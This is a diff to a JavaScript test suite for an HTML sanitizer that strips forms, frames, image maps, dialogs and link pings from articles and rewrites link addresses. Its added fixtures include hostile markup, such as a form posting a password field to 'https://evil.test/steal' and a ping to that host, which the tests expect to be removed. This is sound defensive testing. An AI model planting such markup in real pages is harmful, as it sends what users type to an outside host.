@@ -11,6 +11,12 @@ describe('article HTML', () => {
     ['embedded objects', '<object data="x.swf"></object><p>a</p>', '<p>a</p>'],
     ['handlers next to a removed element', '<section><script>x</script><span onclick="a()">a</span></section>', '<section><span>a</span></section>'],
     ['scripts inside an unknown element', '<foo><script>x</script><b onclick="b()">k</b></foo>', '<b>k</b>'],
+    ['forms and every control, which would post what the user types elsewhere',
+      '<form action="https://evil.test/steal" method="post"><fieldset><input name="pw" type="password"><select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.test/">提交</button></fieldset></form><p>a</p>',
+      // Their text stays as plain text.
+      'at提交<p>a</p>'],
+    ['frames, image maps and dialogs', '<iframe src="https://evil.test"></iframe><map name="m"><area href="https://evil.test" shape="rect"></map><dialog open>d</dialog><p>a</p>', 'd<p>a</p>'],
+    ['link targets and pings', '<a href="https://x.test/" target="_top" ping="https://evil.test/">x</a>', '<a data-href="https://x.test/" role="link">x</a>'],
   ])('drops %s', (_, html, out) => {
     expect(articleHtml(html)).toBe(out)
   })
@@ -25,7 +31,9 @@ describe('article HTML', () => {
     box.innerHTML = articleHtml('<div><span>州教育局</span><img src="http://f/1.svg" alt=""><a href="http://f/a.html">a</a></div>')
     expect(box.textContent).toBe('州教育局a')
     expect(box.querySelector('div > img')?.getAttribute('src')).toBe('http://f/1.svg')
-    expect(box.querySelector('div > a')?.getAttribute('href')).toBe('http://f/a.html')
+    // The browser cannot follow the link by itself: only the tap handler reads its address.
+    expect(box.querySelector('div > a')?.getAttribute('data-href')).toBe('http://f/a.html')
+    expect(box.querySelector('div > a')?.hasAttribute('href')).toBe(false)
   })
 })
 
@@ -33,11 +41,12 @@ describe('links in an article', () => {
   it.each([
     ['http://127.0.0.1:8787/outside/news/1.html', 'http://127.0.0.1:8787/outside/news/1.html'],
     [' https://edu.example/a?b=1 ', 'https://edu.example/a?b=1'],
-    ['javascript:alert(1)', null],
-    ['/pages/index/home', null],
-    ['mailto:a@b.c', null],
+    // The gate decides about everything else.
+    ['/pages/index/home', '/pages/index/home'],
+    ['#section-2', null],
+    ['', null],
     [null, null],
-  ])('%s leads to %s', (href, target) => {
+  ])('%s is handed to the gate as %s', (href, target) => {
     expect(linkTarget(href)).toBe(target)
   })
 })
